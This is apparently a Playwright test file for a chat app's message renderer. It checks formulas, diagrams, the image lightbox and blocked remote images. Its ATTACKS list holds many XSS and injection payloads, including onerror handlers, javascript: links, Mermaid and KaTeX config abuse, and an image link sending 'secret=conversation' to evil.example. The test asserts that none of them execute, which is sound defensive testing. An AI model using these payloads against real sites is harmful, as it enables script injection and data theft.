import type { ChatHistoryMessage } from '../app/renderer/chat/chat-message'
import { sampleMedia } from '../backend/media'
import { expectAccessible } from './accessibility'
import { expect, test } from './app'
import { openConversation, timeline } from './conversation'
import { longestTask } from './main-thread'

const ANSWER = `# Report

The margin is $m = \\frac{r - c}{r}$ and costs $5 to $10.

\`\`\`js
const cups = 12
\`\`\`

\`\`\`mermaid
flowchart LR
  Order --> Delivery
\`\`\`

\`\`\`mermaid
flowchart LR
  Order --
\`\`\`

> [!TIP]
> Call before noon

| Branch | Cups |
| --- | ---: |
| Thảo Điền | 41 |

- [x] Done

Read [the guide](/v1/files/training/new-barista.md), then the [menu](/v1/files/menu/tet-menu.jpg).[^1]

![Tết menu](/v1/files/menu/tet-menu.jpg)

[^1]: As of March`

test('renders code, formulas, diagrams, pictures and files of an answer', async ({ page, backend }) => {
  await openConversation(page, backend, [{ content: ANSWER }])
  const answer = timeline(page)
  await expect(answer.locator('.katex')).toHaveCount(1)
  await expect(answer.locator('.hljs-keyword')).toHaveText('const')

  const diagram = answer.locator('.md-diagram > svg')
  await expect(diagram).toContainText('Delivery')
  const light = await diagram.evaluate((svg) => svg.outerHTML)
  await page.emulateMedia({ colorScheme: 'dark' })
  await expect.poll(() => diagram.evaluate((svg, before) => svg.outerHTML !== before, light)).toBe(true)
  await expect(answer.getByText('Không thể hiển thị sơ đồ Mermaid.')).toBeVisible()
  await answer.getByText('Xem mã nguồn Mermaid').click()
  await expect(answer.locator('.md-diagram pre')).toContainText('Order --')
  await expectAccessible(page)

  await answer.getByRole('button', { name: 'the guide' }).click()
  const preview = page.getByRole('dialog', { name: 'the guide' })
  await expect(preview.getByRole('heading', { name: 'Your first week' })).toBeVisible()
  await page.keyboard.press('Escape')
  await expect(preview).toBeHidden()

  // The lightbox of the conversation identifies the picture by its URL.
  await answer.getByRole('button', { name: 'Tết menu' }).click()
  const lightbox = page.getByRole('dialog', { name: 'Tết menu' })
  await expect(lightbox.getByRole('img')).toHaveJSProperty('complete', true)
  expect(await lightbox.getByRole('img').evaluate((image: HTMLImageElement) => image.naturalWidth)).toBeGreaterThan(0)
  await page.keyboard.press('Escape')
  await expect(lightbox).toBeHidden()
})

test('the lightbox goes through the files of a conversation', async ({ page, backend }) => {
  const photos = [1, 2, 3].map((number) => sampleMedia('tet-menu.jpg', { file_name: `photo-${number}.jpg` }))
  await openConversation(page, backend, [{ role: 'user', content: 'Three photos', media_refs: photos }])
  await timeline(page).getByRole('button', { name: 'photo-1.jpg' }).click()
  const lightbox = page.getByRole('dialog')
  await expect(lightbox).toContainText('1 / 3 · photo-1.jpg')
  await page.keyboard.press('ArrowLeft')
  await page.keyboard.press('ArrowRight')
  await expect(lightbox).toContainText('2 / 3 · photo-2.jpg')
  await lightbox.getByRole('button', { name: 'Next' }).click()
  await expect(lightbox.getByRole('button', { name: 'Next' })).toBeHidden()
  await page.keyboard.press('Escape')
  await expect(lightbox).toBeHidden()
})

test('loads a picture from another host only on request, also in the lightbox', async ({ page, backend }) => {
  const requests: string[] = []
  await page.route('https://elsewhere.example/**', (route) => {
    requests.push(route.request().url())
    return route.fulfill({ path: 'backend/samples/media/latte.jpg' })
  })
  const content = '![Menu](/v1/files/menu/tet-menu.jpg) ![Latte](https://elsewhere.example/latte.jpg)'
  await openConversation(page, backend, [{ content }])
  await timeline(page).getByRole('button', { name: 'Menu' }).click()
  const lightbox = page.getByRole('dialog')
  await page.keyboard.press('ArrowRight')
  const showImage = lightbox.getByRole('button', { name: 'Show the image from elsewhere.example' })
  await expect(showImage).toBeVisible()
  expect(requests).toEqual([])
  await showImage.click()
  await expect(lightbox.getByRole('img', { name: 'Latte' })).toBeVisible()
  expect(requests.length).toBeGreaterThan(0)
})

test("a very long word doesn't block the page", async ({ page, backend }) => {
  await openConversation(page, backend, [{ content: 'Something **short**' }])
  const created_at = '2025-03-03T08:00:00Z'
  const messages = [{ role: 'assistant', content: `${'[a]('.repeat(15_000)} end.`, created_at }]
  backend.faults.respond('chat.history', { messages, hasMore: false })
  const open = async () => {
    await page.getByRole('button', { name: /^May I refund/ }).click()
    await expect(timeline(page).getByText(/end\.$/)).toBeVisible()
  }
  expect(await longestTask(page, open)).toBeLessThan(1_000)
})

/** Each of them tries to run a script that sets `attacked`, or to send a request to another host. */
const ATTACKS = [
  '<script>attacked = true</script>',
  '<img src=x onerror="attacked = true">',
  '<svg onload="attacked = true"><image href="https://evil.example/a.png"></svg>',
  '<iframe srcdoc="<script>parent.attacked = true</script>"></iframe><iframe src="https://evil.example"></iframe>',
  '<details open ontoggle="attacked = true"><summary>x</summary></details>',
  '<style>@import "https://evil.example/a.css"; * { background: url(https://evil.example/b) }</style>',
  '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example">',
  '<link rel="stylesheet" href="https://evil.example/a.css"><form action="https://evil.example"><input autofocus onfocus="attacked=true">',
  '[click](javascript:attacked=true) [click](JaVaScRiPt:attacked=true) [click](&#106;avascript:attacked=true)',
  '[click](data:text/html,<script>opener.attacked=true</script>) [click](vbscript:x) [click]( java\nscript:attacked=true)',
  '<javascript:attacked=true> [ref] ![ref]\n\n[ref]: javascript:attacked=true',
  '![x](javascript:attacked=true) ![x](data:image/svg+xml,<svg/onload=attacked=true>) ![x](http://)',
  '![stolen](https://evil.example/?secret=conversation) ![stolen](//evil.example/a.png)',
  '[x](https://ok.example "\\" onmouseover=\\"attacked=true") `<img src=x onerror=attacked=true>`',
  '$\\href{javascript:attacked=true}{x} \\includegraphics{https://evil.example/a.png} \\htmlStyle{background:url(https://evil.example)}{x}$',
  '$$\n\\url{javascript:attacked=true} <img src=x onerror=attacked=true>\n$$',
  '[click](\u0001javascript:attacked=true) [click](java&#x09;script:attacked=true) [click](javascript&colon;attacked=true)',
  '![x][away] [![x](https://evil.example/b.png)](https://ok.example) ![x](/\\evil.example/a.png)\n\n[away]: //evil.example/a.png',
  '$\\color{red;background:url(https://evil.example)}{x} \\rule{99999em}{99999em}$',
  // Rendering this without a limit would take minutes.
  `$\\newcommand{\\a}{${'x'.repeat(1000)}}${'\\a'.repeat(900)}$`,
  '```"><img src=x onerror=attacked=true>\n<script>attacked = true</script>\n```',
  '```html\n<img src=x onerror="attacked = true">\n```',
  '```mermaid\nflowchart LR\n  A["<img src=x onerror=attacked=true>"] --> B\n  click A "javascript:attacked=true"\n  click B call attacked()\n```',
  '```mermaid\n%%{init: {"securityLevel": "loose", "htmlLabels": true, "themeCSS": "*{background:url(https://evil.example)}"}}%%\nflowchart LR\n  A@{ img: "https://evil.example/a.png", label: "x" } --> B["<script>attacked=true</script>"]\n```',
  '```mermaid\n---\nconfig:\n  securityLevel: loose\n  fontFamily: "x; } * { background: url(https://evil.example) } .a { color"\n---\nflowchart LR\n  A["`![x](https://evil.example/a.png)`"] --> B\n  style A fill:url(https://evil.example/fill)\n```',
  '> [!note] <img src=x onerror=attacked=true>\n> [[<img src=x onerror=attacked=true>]]',
  '<file name="<img src=x onerror=attacked=true>.md" mime="text/html"><script>attacked = true</script></file>',
  '[Forwarded from <img src=x onerror=attacked=true> at <script>attacked=true</script>]\n[Replying to <img src=x onerror=attacked=true>]\n<svg onload=attacked=true>\n[/Replying]',
  '\u202Ejavascript:attacked=true\u202C <a href="javascript:attacked=true">x</a> https://evil.example/"onmouseover="attacked=true',
]

test('untrusted text runs no scripts and sends no requests', async ({ page, backend }) => {
  const attempts: string[] = []
  page.on('request', (request) => {
    if (!/^(blob|data):/.test(request.url()) && !request.url().startsWith(backend.url)) attempts.push(request.url())
  })
  // A violation of the policy means that something was attempted.
  page.on('console', (message) => /content security policy/i.test(message.text()) && attempts.push(message.text()))
  page.on('pageerror', (error) => attempts.push(error.message))

  const file = (name: string, index: number) => ({
    id: `file-${index}`,
    kind: ['image', 'video', 'document'][index % 3],
    status: 'available',
    file_name: name,
    mime_type: name,
    prompt: name,
    view_url: '/v1/files/menu/tet-menu.jpg',
    download_url: 'javascript:attacked=true',
  })
  await openConversation(
    page,
    backend,
    ATTACKS.flatMap((attack, index): Partial<ChatHistoryMessage>[] => [
      { role: 'user', content: attack, media_refs: [file(attack, index)] },
      {
        content: '',
        thinking: attack,
        tool_calls: [{ id: `call-${index}`, name: attack, arguments: { path: attack, url: attack } }],
      },
      { role: 'tool', name: attack, tool_call_id: `call-${index}`, content: attack, is_error: index % 2 === 0 },
      { content: attack },
    ]),
  )

  const messages = timeline(page)
  await expect(messages.getByText('https://evil.example/"onmouseover', { exact: false }).last()).toBeVisible()
  // Scrolls through all messages, with all their details expanded.
  const schemes = new Set<string>()
  for (let isMore = true; isMore; await page.waitForTimeout(200)) {
    const visible = await messages.evaluate((element) => {
      for (const closed of element.querySelectorAll<HTMLElement>('[aria-expanded="false"], summary')) closed.click()
      const top = element.scrollTop
      element.scrollTop -= element.clientHeight * 0.8
      const links = [...element.querySelectorAll<HTMLAnchorElement>('a[href]')]
      return { schemes: links.map(({ protocol }) => protocol), isMore: element.scrollTop < top }
    })
    for (const scheme of visible.schemes) schemes.add(scheme)
    isMore = visible.isMore
  }
  await expect(messages.getByText(ATTACKS[0] ?? '').first()).toBeVisible()
  expect([...schemes].filter((scheme) => !['http:', 'https:', 'mailto:'].includes(scheme))).toEqual([])
  expect(await page.evaluate(() => 'attacked' in window)).toBe(false)
  expect(attempts).toEqual([])
})
